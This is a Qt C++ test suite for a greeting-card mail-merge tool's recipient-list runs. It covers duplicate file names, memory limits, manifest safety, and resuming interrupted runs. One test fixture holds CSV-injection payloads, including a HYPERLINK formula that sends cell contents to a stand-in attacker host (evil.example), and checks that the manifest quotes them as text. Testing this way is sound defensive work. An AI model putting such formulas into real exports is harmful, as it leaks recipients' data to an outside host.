// SPDX-License-Identifier: MIT
#include "tests/programruns.h"
#include "tests/systemfaults.h"
#include "tests/testfiles.h"

#include <QDateTime>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <QThread>

// What a run over a list of recipients writes, and refuses to write, where a mail merge would
// otherwise lose a card or a recipient without a word.
class tst_ListRun : public QObject
{
    Q_OBJECT

private slots:
    void init();
    void listCardEqualsRenderedCard_data();
    void listCardEqualsRenderedCard();
    void caseTwinsOnAFoldingFileSystem();
    void memoryFailuresAreFailures_data();
    void memoryFailuresAreFailures();
    void manifestIsSafeToOpen_data();
    void manifestIsSafeToOpen();
    void manifestGoesToAFileOfItsOwn_data();
    void manifestGoesToAFileOfItsOwn();
    void numberedFoldersResumeAndList();
    void resumeRemovesAKilledRunsTemporaryFiles();
    void changedFontIsToldOnce();

private:
    ProgramRun run(const QStringList &arguments) const;
    QString path(const QString &name) const { return dir->filePath(name); }

    std::unique_ptr<QTemporaryDir> dir;
};

namespace {

constexpr int perInch300 = 11811; // dots per metre

QString program()
{
    return QStringLiteral(NEWYEAR_CARD_PROGRAM);
}

bool underAddressSanitizer()
{
#if defined(__SANITIZE_ADDRESS__)
    return true;
#elif defined(__has_feature)
#if __has_feature(address_sanitizer)
    return true;
#endif
#endif
    return false;
}

QRegularExpression temporaryName()
{
    return QRegularExpression(QStringLiteral("\\.[A-Za-z0-9]{6}$"));
}

QStringList filesIn(const QString &folder)
{
    return QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System, QDir::Name);
}

// Sets a file's last change `seconds` from now.
bool touchBy(const QString &path, int seconds)
{
    QFile file(path);
    return file.open(QIODevice::ReadWrite) &&
           file.setFileTime(QDateTime::currentDateTime().addSecs(seconds),
                            QFileDevice::FileModificationTime);
}

// A small exFAT file system of the test's own, mounted through a loop device while it lives.
// Only root can make one; else `reason` says why there is none.
class FoldingFolder
{
public:
    explicit FoldingFolder(const QString &under)
    {
        if (!runsAsRoot()) {
            reason = QStringLiteral("mounting an exFAT image needs root");
            return;
        }
        for (const char *tool : {"mkfs.exfat", "losetup", "mount.exfat-fuse", "umount"})
            if (QStandardPaths::findExecutable(QString::fromLatin1(tool)).isEmpty() &&
                QStandardPaths::findExecutable(
                    QString::fromLatin1(tool),
                    {QStringLiteral("/usr/sbin"), QStringLiteral("/sbin")})
                    .isEmpty()) {
                reason = QStringLiteral("%1 is missing").arg(QString::fromLatin1(tool));
                return;
            }
        const QString image = under + QStringLiteral("/exfat.img");
        mountPoint = under + QStringLiteral("/stick");
        QFile file(image);
        if (!QDir().mkpath(mountPoint) || !file.open(QIODevice::WriteOnly) ||
            !file.resize(16 << 20) || !succeeds(QStringLiteral("mkfs.exfat"), {image})) {
            reason = QStringLiteral("cannot make an exFAT image");
            return;
        }
        file.close();
        QProcess loop;
        loop.start(QStringLiteral("losetup"),
                   {QStringLiteral("--find"), QStringLiteral("--show"), image});
        if (!loop.waitForFinished(20'000) || loop.exitCode() != 0) {
            reason = QStringLiteral("no loop device");
            return;
        }
        device = QString::fromLocal8Bit(loop.readAllStandardOutput().trimmed());
        if (!succeeds(QStringLiteral("mount.exfat-fuse"), {device, mountPoint})) {
            reason = QStringLiteral("cannot mount exFAT through FUSE");
            return;
        }
        mounted = true;
    }
    ~FoldingFolder()
    {
        if (mounted)
            succeeds(QStringLiteral("umount"), {mountPoint});
        if (!device.isEmpty())
            succeeds(QStringLiteral("losetup"), {QStringLiteral("--detach"), device});
    }
    FoldingFolder(const FoldingFolder &) = delete;
    FoldingFolder &operator=(const FoldingFolder &) = delete;

    bool mounted = false;
    QString mountPoint;
    QString reason;

private:
    static bool succeeds(const QString &tool, const QStringList &arguments)
    {
        QProcess process;
        process.start(tool, arguments);
        return process.waitForFinished(30'000) && process.exitStatus() == QProcess::NormalExit &&
               process.exitCode() == 0;
    }

    QString device;
};

} // namespace

void tst_ListRun::init()
{
    dir = std::make_unique<QTemporaryDir>();
    QVERIFY(dir->isValid());
    writeTestFile(path(QStringLiteral("content.card")),
                  QStringLiteral("亲爱的{name}：\n新年快乐！").toUtf8());
    writeTestPicture(path(QStringLiteral("bg.png")), filledPicture(300, 200, qRgb(250, 240, 220)),
                     "png");
}

ProgramRun tst_ListRun::run(const QStringList &arguments) const
{
    return runProgramAt(program(), arguments, dir->path());
}

void tst_ListRun::listCardEqualsRenderedCard_data()
{
    QTest::addColumn<QString>("format"); // of the background
    QTest::addColumn<int>("dotsPerMeter");
    QTest::addColumn<QString>("text"); // a text chunk of the background's
    QTest::addColumn<QString>("extension");

    QTest::newRow("300 dpi JPEG") << "jpg" << perInch300 << QString() << "jpg";
    QTest::newRow("300 dpi PNG") << "png" << perInch300 << QString() << "png";
    QTest::newRow("300 dpi PNG, JPEG cards") << "png" << perInch300 << QString() << "jpg";
    QTest::newRow("PNG with a text chunk")
        << "png" << 3780 << QStringLiteral("a comment of the camera's") << "png";
}

// The README promises that a list's card is the bytes of the card `render` makes for that
// recipient alone: the same pixels, resolution and metadata.
void tst_ListRun::listCardEqualsRenderedCard()
{
    QFETCH(QString, format);
    QFETCH(int, dotsPerMeter);
    QFETCH(QString, text);
    QFETCH(QString, extension);
    QImage picture = texturedPicture(320, 240, QImage::Format_RGB888);
    picture.setDotsPerMeterX(dotsPerMeter);
    picture.setDotsPerMeterY(dotsPerMeter);
    if (!text.isEmpty())
        picture.setText(QStringLiteral("Comment"), text);
    const QString background = writeTestPicture(path("bg." + format), picture,
                                                format == QLatin1String("jpg") ? "jpeg" : "png");
    writeTestFile(path(QStringLiteral("one.txt")), "Ann\n");
    writeTestFile(path(QStringLiteral("ann.card")),
                  QStringLiteral("亲爱的Ann：\n新年快乐！").toUtf8());

    const ProgramRun single =
        run(renderArguments(path("ann.card"), background, path("single." + extension)));
    QCOMPARE(single.status, 0);
    const ProgramRun list = run(QStringList(renderArguments(path("content.card"), background,
                                                            path("out/{name}." + extension)))
                                << QStringLiteral("--recipients") << path("one.txt"));
    QCOMPARE(list.status, 0);
    const QImage listCard(path("out/Ann." + extension));
    QCOMPARE(listCard.dotsPerMeterX(), dotsPerMeter);
    QVERIFY2(fileBytes(path("out/Ann." + extension)) == fileBytes(path("single." + extension)),
             "the list's card differs from the card render makes");
}

// Ann Lee, ANN LEE and ann lee are one file on a USB stick: the run stops before any card, as it
// does for exact twins, instead of writing one card and saying three.
void tst_ListRun::caseTwinsOnAFoldingFileSystem()
{
    FoldingFolder stick(dir->path());
    if (!stick.mounted)
        QSKIP(qPrintable(stick.reason));
    writeTestFile(path(QStringLiteral("twins.txt")), "Ann Lee\nBob\nANN LEE\nann lee\n");
    const QString cards = stick.mountPoint + QStringLiteral("/cards");
    const ProgramRun twins = run(
        QStringList(renderArguments(path("content.card"), path("bg.png"), cards + "/{name}.png"))
        << QStringLiteral("--recipients") << path("twins.txt"));
    QCOMPARE(twins.status, 1);
    QCOMPARE(twins.errors.size(), 1);
    QVERIFY2(twins.errors.at(0).startsWith(
                 QStringLiteral("newyear-card: %1: lines 1 and 3 would both write %2/Ann Lee.png, "
                                "which the folder's file system does not tell from %2/ANN LEE.png")
                     .arg(path("twins.txt"), cards)),
             qPrintable(twins.errors.join('\n')));
    QCOMPARE(filesIn(cards), QStringList());

    // Names that differ in more than case are cards of their own there too.
    writeTestFile(path(QStringLiteral("cousins.txt")), "Ann Lee\nAnn Leé\nANN\n");
    const ProgramRun cousins = run(
        QStringList(renderArguments(path("content.card"), path("bg.png"), cards + "/{name}.png"))
        << QStringLiteral("--recipients") << path("cousins.txt"));
    QCOMPARE(cousins.status, 0);
    QCOMPARE(filesIn(cards).size(), 3);
}

void tst_ListRun::memoryFailuresAreFailures_data()
{
    QTest::addColumn<QString>("limit"); // of the address space, in bytes
    QTest::addColumn<QString>("list");
    QTest::addColumn<QString>("background");
    QTest::addColumn<QStringList>("extra");
    QTest::addColumn<int>("cards"); // each listed in the manifest, written or out of memory
    QTest::addColumn<bool>("allWritten");

    // A 100 MB list: four values of 25 MB, each far longer than a file name can hold.
    QTest::newRow("four 25 MB fields") << "1024000000"
                                       << "big.csv"
                                       << "bg.png" << QStringList() << 4 << false;
    // Eight 72 MB cards at once do not fit; those that ran out are made again one at a time,
    // once the threads' memory is given back.
    QTest::newRow("40 cards of a 24 MP photo, 8 jobs")
        << "716800000"
        << "forty.txt"
        << "photo.png" << QStringList{"--jobs", "8"} << 40 << true;
}

// Out of memory a card fails and says so; the run never aborts and always writes its manifest.
void tst_ListRun::memoryFailuresAreFailures()
{
    SKIP_WITHOUT(FaultInjector::ResourceLimit);
    if (underAddressSanitizer())
        QSKIP("AddressSanitizer reserves far more address space than the limit");
    QFETCH(QString, limit);
    QFETCH(QString, list);
    QFETCH(QString, background);
    QFETCH(QStringList, extra);
    QFETCH(int, cards);
    QFETCH(bool, allWritten);
    if (list == QLatin1String("big.csv")) {
        QFile file(path(list));
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("name,note\n");
        for (int row = 0; row < 4; ++row)
            file.write("N" + QByteArray::number(row) + QByteArray(25'000'000, 'a') + ",x\n");
    } else {
        QByteArray names;
        for (int index = 1; index <= 40; ++index)
            names += "Name " + QByteArray::number(index) + '\n';
        writeTestFile(path(list), names);
        writeTestPicture(path(background), filledPicture(6000, 4000, qRgb(200, 180, 150)), "png");
    }

    // prlimit sets the limit in the child before it runs the program, as ulimit -v does.
    const ProgramRun limited = runProgramAt(
        QStringLiteral("prlimit"),
        QStringList{"--as=" + limit, QStringLiteral("--"), program()}
            << renderArguments(path("content.card"), path(background), path("out/{n}-{name}.jpg"))
            << QStringLiteral("--recipients") << path(list) << QStringLiteral("--manifest")
            << path(QStringLiteral("sent.csv")) << extra,
        dir->path());
    QVERIFY2(limited.status == 0 || limited.status == 1, qPrintable(limited.errors.join('\n')));
    QVERIFY2(limited.errors.value(limited.errors.size() - 1).startsWith("newyear-card: wrote "),
             qPrintable(limited.errors.join('\n')));
    QFile manifest(path(QStringLiteral("sent.csv")));
    QVERIFY2(manifest.open(QIODevice::ReadOnly), "no manifest");
    manifest.readLine();
    int rows = 0;
    for (QByteArray row = manifest.readLine(); !row.isEmpty(); row = manifest.readLine(), ++rows)
        QVERIFY2(row.endsWith(",written,\r\n") || row.endsWith(",failed,out of memory\r\n"),
                 row.right(80).constData());
    QCOMPARE(rows, cards);
    if (allWritten) {
        QCOMPARE(limited.status, 0);
        QCOMPARE(filesIn(path(QStringLiteral("out"))).size(), cards);
    }
}

void tst_ListRun::manifestIsSafeToOpen_data()
{
    QTest::addColumn<QStringList>("extra");
    QTest::addColumn<QByteArray>("manifest");

    // OWASP's advice against CSV injection: a value a spreadsheet would run is shown as text.
    QTest::newRow("formula-leading values quoted")
        << QStringList()
        << QByteArray("n,name,title,path,outcome,reason\r\n"
                      "1,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\",Dr,"
                      "out/1.png,written,\r\n"
                      "2,'+8613800000000,'-1,out/2.png,written,\r\n"
                      "3,'@SUM(A1),'=1+2,out/3.png,written,\r\n"
                      "4,Ann,Mr,out/4.png,written,\r\n");
    QTest::newRow("raw for scripts")
        << QStringList{"--manifest-raw"}
        << QByteArray("n,name,title,path,outcome,reason\r\n"
                      "1,\"=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\",Dr,"
                      "out/1.png,written,\r\n"
                      "2,+8613800000000,-1,out/2.png,written,\r\n"
                      "3,@SUM(A1),=1+2,out/3.png,written,\r\n"
                      "4,Ann,Mr,out/4.png,written,\r\n");
}

void tst_ListRun::manifestIsSafeToOpen()
{
    QFETCH(QStringList, extra);
    QFETCH(QByteArray, manifest);
    writeTestFile(
        path(QStringLiteral("people.csv")),
        "name,title\r\n\"=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\",Dr\r\n"
        "+8613800000000,-1\r\n@SUM(A1),=1+2\r\nAnn,Mr\r\n");
    const ProgramRun listed =
        run(QStringList(renderArguments(QStringLiteral("content.card"), QStringLiteral("bg.png"),
                                        QStringLiteral("out/{n}.png")))
            << "--recipients"
            << "people.csv"
            << "--manifest"
            << "sent.csv" << extra);
    QCOMPARE(listed.status, 0);
    QCOMPARE(fileBytes(path(QStringLiteral("sent.csv"))), manifest);
}

void tst_ListRun::manifestGoesToAFileOfItsOwn_data()
{
    QTest::addColumn<QString>("list");
    QTest::addColumn<QString>("manifest");
    QTest::addColumn<QString>("occupant"); // made at the manifest's path before the run
    QTest::addColumn<int>("status");
    QTest::addColumn<QString>("error"); // how stderr's first line starts; empty: none
    QTest::addColumn<int>("cards");

    const QString own = "newyear-card: %1: the column %2 has the name of one of the manifest's "
                        "own (n, path, outcome, reason); rename it";
    QTest::newRow("a link is replaced, its target kept")
        << "names.txt"
        << "link.csv"
        << "link to kept.txt" << 0 << QString() << 2;
    QTest::newRow("a dangling link is replaced, its target not made")
        << "names.txt"
        << "link.csv"
        << "link to nowhere.csv" << 0 << QString() << 2;
    QTest::newRow("a FIFO is refused")
        << "names.txt"
        << "fifo.csv"
        << "fifo" << 2 << "newyear-card: fifo.csv: a FIFO stands there, not a file" << 0;
    QTest::newRow("the list itself is refused")
        << "names.txt"
        << "names.txt" << QString() << 2 << "newyear-card: names.txt: is the recipient list" << 0;
    QTest::newRow("a card is refused")
        << "names.txt"
        << "out/2-Bob.png" << QString() << 2
        << "newyear-card: " + QDir::toNativeSeparators("out/2-Bob.png") +
               ": is the file of one of the cards"
        << 0;
    QTest::newRow("a column named path is refused")
        << "paths.csv"
        << "sent.csv" << QString() << 2 << own.arg("paths.csv", "path") << 0;
    QTest::newRow("a column named outcome is refused")
        << "outcomes.csv"
        << "sent.csv" << QString() << 2 << own.arg("outcomes.csv", "outcome") << 0;
}

// The manifest is written as a card is: in its folder, never through a link, never over a FIFO,
// the list or a card; and its header names every column once.
void tst_ListRun::manifestGoesToAFileOfItsOwn()
{
    QFETCH(QString, list);
    QFETCH(QString, manifest);
    QFETCH(QString, occupant);
    QFETCH(int, status);
    QFETCH(QString, error);
    QFETCH(int, cards);
    writeTestFile(path(QStringLiteral("names.txt")), "Ann\nBob\n");
    writeTestFile(path(QStringLiteral("paths.csv")), "name,path\nAnn,a\nBob,b\n");
    writeTestFile(path(QStringLiteral("outcomes.csv")), "name,outcome\nAnn,a\nBob,b\n");
    writeTestFile(path(QStringLiteral("kept.txt")), "kept");
    QVERIFY(QDir(dir->path()).mkdir(QStringLiteral("out")));
    if (occupant == QLatin1String("fifo")) {
        SKIP_WITHOUT(FaultInjector::Fifo);
        QVERIFY(makeFifo(path(manifest)));
    } else if (occupant.startsWith(QLatin1String("link to "))) {
        SKIP_WITHOUT(FaultInjector::SymbolicLink);
        QVERIFY(makeLink(occupant.mid(8), path(manifest)));
    }
    const QByteArray listBefore = fileBytes(path(list));

    const ProgramRun listed =
        run(QStringList(renderArguments(QStringLiteral("content.card"), QStringLiteral("bg.png"),
                                        QStringLiteral("out/{n}-{name}.png")))
            << "--recipients" << list << "--manifest" << manifest);
    QCOMPARE(listed.status, status);
    if (error.isEmpty())
        QCOMPARE(listed.errors.size(), 1); // the summary
    else
        QVERIFY2(listed.errors.value(0).startsWith(error), qPrintable(listed.errors.join('\n')));
    QCOMPARE(filesIn(path(QStringLiteral("out"))).size(), cards);
    QCOMPARE(fileBytes(path(list)), listBefore);
    QCOMPARE(fileBytes(path(QStringLiteral("kept.txt"))), QByteArray("kept"));
    QVERIFY2(!QFileInfo::exists(path(QStringLiteral("nowhere.csv"))),
             "a dangling link's target was made");
    if (status == 0) {
        const QFileInfo written(path(manifest));
        QVERIFY2(written.isFile() && !written.isSymLink(), "the manifest is not a file of its own");
        QVERIFY(fileBytes(path(manifest)).startsWith("n,name,path,outcome,reason\r\n"));
    }
}

// A list spread over numbered folders resumes as one in a single folder does: the cards standing
// are skipped, the one missing is made again in its folder, and the manifest names each card's
// path with its folder.
void tst_ListRun::numberedFoldersResumeAndList()
{
    writeTestFile(path(QStringLiteral("names.txt")), "Ann\nBob\nCid\nDee\nEve\n");
    const QStringList arguments =
        QStringList(renderArguments(QStringLiteral("content.card"), QStringLiteral("bg.png"),
                                    QStringLiteral("out/{n/2}/{n}-{name}.png")))
        << "--recipients"
        << "names.txt"
        << "--manifest"
        << "sent.csv";
    QCOMPARE(run(arguments).status, 0);
    QCOMPARE(filesIn(path(QStringLiteral("out/0"))), QStringList{"1-Ann.png"});
    QCOMPARE(filesIn(path(QStringLiteral("out/1"))), (QStringList{"2-Bob.png", "3-Cid.png"}));
    QCOMPARE(filesIn(path(QStringLiteral("out/2"))), (QStringList{"4-Dee.png", "5-Eve.png"}));
    const QByteArray bob = fileBytes(path(QStringLiteral("out/1/2-Bob.png")));
    QVERIFY(QFile::remove(path(QStringLiteral("out/2/4-Dee.png"))));

    const ProgramRun resumed = run(QStringList(arguments) << "--skip-existing");
    QCOMPARE(resumed.status, 0);
    QVERIFY2(resumed.errors.value(0).startsWith("newyear-card: wrote 1 of 5 cards"),
             qPrintable(resumed.errors.join('\n')));
    QCOMPARE(filesIn(path(QStringLiteral("out/2"))), (QStringList{"4-Dee.png", "5-Eve.png"}));
    QCOMPARE(fileBytes(path(QStringLiteral("out/1/2-Bob.png"))), bob);
    QCOMPARE(fileBytes(path(QStringLiteral("sent.csv"))),
             QByteArray("n,name,path,outcome,reason\r\n"
                        "1,Ann,out/0/1-Ann.png,skipped,\r\n"
                        "2,Bob,out/1/2-Bob.png,skipped,\r\n"
                        "3,Cid,out/1/3-Cid.png,skipped,\r\n"
                        "4,Dee,out/2/4-Dee.png,written,\r\n"
                        "5,Eve,out/2/5-Eve.png,skipped,\r\n"));
}

// A scheduler's SIGKILL where the file system has no unnamed files leaves cards under temporary
// names; the run that resumes the list removes those of its own cards, and nothing else.
void tst_ListRun::resumeRemovesAKilledRunsTemporaryFiles()
{
    writeTestPicture(path("busy.png"), texturedPicture(1200, 900, QImage::Format_RGB32), "png");
    QByteArray names;
    for (int i = 0; i < 60; ++i)
        names += "Name" + QByteArray::number(i) + '\n';
    writeTestFile(path("many.txt"), names);
    const QStringList arguments =
        QStringList(renderArguments(path("content.card"), path("busy.png"), path("out/{n}.png")))
        << "--recipients" << path("many.txt") << "--jobs"
        << "2"
        << "--skip-existing";
    QProcessEnvironment environment = displaylessEnvironment();
    environment.insert(QStringLiteral("LD_PRELOAD"), QStringLiteral(NO_TMPFILE_LIBRARY));

    QProcess killed;
    killed.setProcessEnvironment(environment);
    killed.start(program(), arguments);
    QVERIFY(killed.waitForStarted());
    const auto temporaries = [&] { return filesIn(path("out")).filter(temporaryName()); };
    QElapsedTimer clock;
    clock.start();
    while (temporaries().isEmpty() && clock.elapsed() < 60'000 &&
           killed.state() == QProcess::Running)
        QThread::msleep(1);
    killed.kill();
    QVERIFY(killed.waitForFinished(60'000));
    // Should the kill have come between two cards, one left by an earlier kill stands in.
    if (temporaries().isEmpty())
        writeTestFile(path("out/07.png.Ab3dE9"), "half a card");
    const QStringList left = temporaries();
    // Not this run's: another file's, and one changed after the run began.
    writeTestFile(path("out/notes.txt.abcdef"), "someone else's");
    writeTestFile(path("out/08.png.Zz9Yx8"), "written meanwhile");
    QVERIFY(touchBy(path("out/08.png.Zz9Yx8"), 3600));

    const ProgramRun resumed = runProgramAt(program(), arguments, dir->path(), environment);
    QCOMPARE(resumed.status, 0);
    for (const QString &name : left)
        QVERIFY2(!QFileInfo::exists(path("out/" + name)), qPrintable(name + " was left"));
    QCOMPARE(temporaries(), (QStringList{"08.png.Zz9Yx8", "notes.txt.abcdef"}));
    QCOMPARE(filesIn(path("out")).filter(QRegularExpression("^\\d\\d\\.png$")).size(), 60);
}

// A font that changes while the cards are made fails every card drawn since; that is said once,
// naming the font, and each card's reason in the manifest names it too.
void tst_ListRun::changedFontIsToldOnce()
{
    const QString font = path(QStringLiteral("font.ttf"));
    QVERIFY(QFile::copy(sampleFile(QStringLiteral("fonts/font.TTF")), font));
    writeTestPicture(path("busy.png"), texturedPicture(1200, 900, QImage::Format_RGB32), "png");
    QByteArray names;
    for (int i = 0; i < 300; ++i)
        names += "Name" + QByteArray::number(i) + '\n';
    writeTestFile(path("many.txt"), names);
    QStringList arguments =
        renderArguments(path("content.card"), path("busy.png"), path("out/{n}.png"))
        << "--recipients" << path("many.txt") << "--jobs"
        << "1"
        << "--manifest" << path("sent.csv");
    arguments[arguments.indexOf(QStringLiteral("--font")) + 1] = font;

    QProcess process;
    process.setProcessEnvironment(displaylessEnvironment());
    process.start(program(), arguments);
    QVERIFY(process.waitForStarted());
    QElapsedTimer clock;
    clock.start();
    while (filesIn(path("out")).filter(QRegularExpression("^\\d+\\.png$")).isEmpty() &&
           clock.elapsed() < 60'000 && process.state() == QProcess::Running)
        QThread::msleep(1);
    QVERIFY(touchBy(font, -3600));
    QVERIFY(process.waitForFinished(120'000));
    QCOMPARE(process.exitCode(), 1);
    const QStringList errors = linesOf(process.readAllStandardError());
    const int written = filesIn(path("out")).filter(QRegularExpression("^\\d+\\.png$")).size();
    QVERIFY2(written < 300, "the font's change was not seen");
    QCOMPARE(errors.size(), 2);
    QCOMPARE(errors.at(0), QStringLiteral("newyear-card: %1: changed or could not be read while "
                                          "the cards were made; the cards drawn since are not "
                                          "written")
                               .arg(QDir::toNativeSeparators(font)));
    QVERIFY2(errors.at(1).endsWith(QStringLiteral("; %1 failed").arg(300 - written)),
             qPrintable(errors.at(1)));
    const QByteArray manifest = fileBytes(path("sent.csv"));
    QCOMPARE(manifest.count(QStringLiteral(",failed,the font %1 changed")
                                .arg(QDir::toNativeSeparators(font))
                                .toUtf8()),
             300 - written);
}

QTEST_GUILESS_MAIN(tst_ListRun)
#include "tst_listrun.moc"
